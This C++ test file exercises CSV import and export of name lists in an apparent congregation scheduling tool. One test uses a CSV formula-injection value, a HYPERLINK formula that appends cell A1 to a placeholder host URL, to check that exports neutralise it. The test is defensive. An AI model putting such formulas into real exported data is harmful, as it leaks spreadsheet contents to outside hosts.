/*
 * Tests for the name-list import and export commands, which move publisher, elder and group lists
 * between CSV files and the application profile. The fixture places two elderly templates, stores
 * Large as the chosen stylesheet and stores one publisher, Adams. Tests can then check that
 * imports append to the list and keep other settings. Import runs through runImportCommand and
 * export through runExportNamesCommand, both with captured streams. Each returns 0 on success, 1
 * for a file that is faulty or cannot be read or written, and 2 for bad usage.
 */
#include "report/NameListCommands.h"
#include "core/AppProfile.h"
#include "core/ResourceSource.h"

#include "tests/support/IsolatedEnvironment.h"

#include <QBuffer>
#include <QFile>
#include <QTextStream>

namespace {

class NameListCommandsTest : public IsolatedEnvironment {
protected:
    void SetUp() override
    {
        IsolatedEnvironment::SetUp();
        m_profile.SetRegistryKey(AppProfile::companyName());
        ResourceSource::LoadLanguageLibrary(0, QString());
        // The templates and the stored stylesheet exist so the import test can check that storing
        // a list keeps the chosen stylesheet.
        writeFile(QStringLiteral("data/Marshfield/ElderlyInfirm-Schedule-v1.xsl"), "<xsl/>");
        writeFile(QStringLiteral("data/Marshfield/ElderlyInfirm-Schedule-Large.xsl"), "<xsl/>");
        m_profile.WriteProfileString(QStringLiteral("ElderlySettings"), QStringLiteral("Stylesheet"),
                                     QStringLiteral("ElderlyInfirm-Schedule-Large"));
        m_profile.WriteProfileInt(QStringLiteral("PublisherElderly"), QStringLiteral("NumberPublishers"), 1);
        m_profile.WriteProfileString(QStringLiteral("PublisherElderly"), QStringLiteral("Publisher0"),
                                     QStringLiteral("Adams"));
    }
    void TearDown() override
    {
        ResourceSource::LoadLanguageLibrary(0, QString());
        IsolatedEnvironment::TearDown();
    }
    int import(const QStringList& args)
    {
        m_out.clear();
        m_err.clear();
        QTextStream out(&m_out);
        QTextStream err(&m_err);
        return runImportCommand(args, out, err);
    }
    int exportNames(const QStringList& args)
    {
        m_out.clear();
        m_err.clear();
        QTextStream out(&m_out);
        QTextStream err(&m_err);
        return runExportNamesCommand(args, out, err);
    }
    QString text(const QString& section, const QString& entry) const
    {
        // Returns "(none)" for a missing entry, so a test can tell an absent entry from an empty
        // one.
        return m_profile.GetProfileString(section, entry, QStringLiteral("(none)"));
    }
    QByteArray read(const QString& file) const
    {
        QFile in(file);
        // A missing or unreadable file reads as empty.
        return in.open(QIODevice::ReadOnly) ? in.readAll() : QByteArray();
    }

    AppProfile m_profile;
    QString m_out;
    QString m_err;
};

} // namespace

TEST_F(NameListCommandsTest, ImportAddsTheNamesAndExportWritesThemBack)
{
    // The file uses ';' separators, CRLF line ends and a header row. "adams" matches the stored
    // Adams despite the case, so it is skipped. Brown and the quoted "Cole, Ann" are added, giving
    // 3 publishers, with Cole, Ann at index 2 and its comma kept.
    const QString publishers =
        writeFile(QStringLiteral("p.csv"), "Name;Phone\r\nBrown;1\r\nadams;2\r\n\"Cole, Ann\";3\r\n");
    ASSERT_EQ(import({QStringLiteral("elderly"), publishers}), 0) << m_err.toStdString();
    EXPECT_EQ(m_out, QStringLiteral("added: 2, skipped (already there): 1\n"));
    EXPECT_EQ(m_profile.GetProfileInt(QStringLiteral("PublisherElderly"), QStringLiteral("NumberPublishers"), 0), 3);
    EXPECT_EQ(text(QStringLiteral("PublisherElderly"), QStringLiteral("Publisher2")), QStringLiteral("Cole, Ann"));
    // Storing the list again keeps the template the user chose.
    EXPECT_EQ(text(QStringLiteral("ElderlySettings"), QStringLiteral("Stylesheet")),
              QStringLiteral("ElderlyInfirm-Schedule-Large"));

    ASSERT_EQ(
        import({QStringLiteral("elderly"), writeFile(QStringLiteral("e.csv"), "Jones\n"), QStringLiteral("--elders")}),
        0);
    EXPECT_EQ(text(QStringLiteral("ElderElderly"), QStringLiteral("Elder0")), QStringLiteral("Jones"));

    const QString groups =
        writeFile(QStringLiteral("g.csv"), "Group,Family,Overseer,Assistant\nNorthfield,Abel,Enoch Webb,\n");
    ASSERT_EQ(import({QStringLiteral("shepherding"), groups}), 0) << m_err.toStdString();
    EXPECT_EQ(m_out, QStringLiteral("new groups: 1, added: 1, skipped (already there): 0\n"));
    EXPECT_EQ(text(QStringLiteral("Group0"), QStringLiteral("Overseer")), QStringLiteral("Enoch Webb"));

    const QString out = path(QStringLiteral("out.csv"));
    ASSERT_EQ(exportNames({QStringLiteral("elderly"), QStringLiteral("-o"), out}), 0) << m_err.toStdString();
    // The export writes a Name header and CRLF line ends, quotes the field that holds a comma, and
    // keeps the stored spelling Adams.
    EXPECT_EQ(read(out), QByteArray("Name\r\nAdams\r\nBrown\r\n\"Cole, Ann\"\r\n"));
    ASSERT_EQ(exportNames({QStringLiteral("elderly"), QStringLiteral("--elders"), QStringLiteral("-o"), out}), 0);
    EXPECT_EQ(read(out), QByteArray("Name\r\nJones\r\n"));
    ASSERT_EQ(exportNames({QStringLiteral("shepherding"), QStringLiteral("-o"), out}), 0);
    // The empty Assistant field is written back as a trailing empty field.
    EXPECT_EQ(read(out), QByteArray("Group,Family,Overseer,Assistant\r\nNorthfield,Abel,Enoch Webb,\r\n"));
}

TEST_F(NameListCommandsTest, AFileWithAFaultChangesNothing)
{
    struct Case {
        const char* list;
        QByteArray file;
        const char* message;
    };
    // Each faulty file must fail with 1 and an error that begins with "marshfield import: " and
    // the line at fault.
    const Case cases[] = {
        {"elderly", "Brown\n\"Cole\n", "Line 2: a field opens with a quotation mark that is never closed."},
        {"elderly", "Brown\nC\xF6le\n", "Line 2 is not UTF-8 text."},
        {"shepherding", "Northfield,Abel\nWestbrook\n", "Line 2 names no family."},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.message);
        EXPECT_EQ(import({QLatin1String(c.list), writeFile(QStringLiteral("bad.csv"), c.file)}), 1);
        EXPECT_TRUE(m_err.startsWith(QStringLiteral("marshfield import: ") + QLatin1String(c.message)))
            << m_err.toStdString();
    }
    EXPECT_EQ(import({QStringLiteral("elderly"), path(QStringLiteral("missing.csv"))}), 1);
    EXPECT_TRUE(m_err.contains(QStringLiteral("missing.csv"))) << m_err.toStdString();
    // The profile still has only the fixture's one publisher and no groups, so none of the faulty
    // files stored any part of itself.
    EXPECT_EQ(m_profile.GetProfileInt(QStringLiteral("PublisherElderly"), QStringLiteral("NumberPublishers"), 0), 1);
    EXPECT_EQ(text(QStringLiteral("PublisherElderly"), QStringLiteral("Publisher1")), QStringLiteral("(none)"));
    EXPECT_EQ(m_profile.GetProfileInt(QString(), QStringLiteral("NumGroups"), 0), 0);

    // An export that cannot be written leaves what was there.
    writeFile(QStringLiteral("ro/out.csv"), "earlier");
    // Read permission for the owner only makes the file unwritable, so the export must fail and
    // keep "earlier".
    QFile::setPermissions(path(QStringLiteral("ro/out.csv")), QFile::ReadOwner);
    EXPECT_EQ(exportNames({QStringLiteral("elderly"), QStringLiteral("-o"), path(QStringLiteral("ro/out.csv"))}), 1);
    EXPECT_EQ(read(path(QStringLiteral("ro/out.csv"))), QByteArray("earlier"));
}

TEST_F(NameListCommandsTest, BadUsage)
{
    // Imports need a known rota and exactly one file, with --elders allowed only for elderly; each
    // bad case must give 2.
    const QStringList badImports[] = {
        {},
        {QStringLiteral("weekly"), QStringLiteral("a.csv")},
        {QStringLiteral("elderly")},
        {QStringLiteral("shepherding"), QStringLiteral("a.csv"), QStringLiteral("--elders")},
        {QStringLiteral("elderly"), QStringLiteral("a.csv"), QStringLiteral("b.csv")},
    };
    for (const QStringList& args : badImports)
        EXPECT_EQ(import(args), 2) << args.join(QLatin1Char(' ')).toStdString();
    // Exports need -o with a value, with --elders allowed only for elderly; each bad case must
    // give 2.
    const QStringList badExports[] = {
        {QStringLiteral("elderly")},
        {QStringLiteral("elderly"), QStringLiteral("out.csv")},
        {QStringLiteral("shepherding"), QStringLiteral("--elders"), QStringLiteral("-o"), QStringLiteral("x.csv")},
    };
    for (const QStringList& args : badExports)
        EXPECT_EQ(exportNames(args), 2) << args.join(QLatin1Char(' ')).toStdString();
}

TEST_F(NameListCommandsTest, ADashWritesTheNamesToStandardOutput)
{
    m_profile.WriteProfileString(QStringLiteral("PublisherElderly"), QStringLiteral("Publisher0"),
                                 QStringLiteral("=HYPERLINK(\"http://x.example/\"&A1)"));
    const QString file = path(QStringLiteral("out.csv"));
    ASSERT_EQ(exportNames({QStringLiteral("elderly"), QStringLiteral("-o"), file}), 0) << m_err.toStdString();
    // A name starting with '=' is written with a leading apostrophe and CSV quoting, with inner
    // quotes doubled, so a spreadsheet reads it as text.
    ASSERT_EQ(read(file), QByteArray("Name\r\n\"'=HYPERLINK(\"\"http://x.example/\"\"&A1)\"\r\n"));

    QBuffer standardOutput;
    standardOutput.open(QIODevice::WriteOnly);
    QTextStream out(&standardOutput);
    QTextStream err(&m_err);
    m_err.clear();
    // The "-" output must match the file's bytes exactly, write nothing to the error stream and
    // create no file named "-".
    EXPECT_EQ(runExportNamesCommand({QStringLiteral("elderly"), QStringLiteral("-o"), QStringLiteral("-")}, out, err),
              0)
        << m_err.toStdString();
    out.flush();
    EXPECT_EQ(standardOutput.data(), read(file));
    EXPECT_TRUE(m_err.isEmpty()) << m_err.toStdString();
    EXPECT_FALSE(QFile::exists(QStringLiteral("-")));

    // And back: the guard comes off, the name is the one stored.
    const QString copy = writeFile(QStringLiteral("copy.csv"), standardOutput.data());
    // Setting the count to 0 empties the list, so the import stores the name again as Publisher0
    // without the apostrophe.
    m_profile.WriteProfileInt(QStringLiteral("PublisherElderly"), QStringLiteral("NumberPublishers"), 0);
    ASSERT_EQ(import({QStringLiteral("elderly"), copy}), 0) << m_err.toStdString();
    EXPECT_EQ(text(QStringLiteral("PublisherElderly"), QStringLiteral("Publisher0")),
              QStringLiteral("=HYPERLINK(\"http://x.example/\"&A1)"));
}
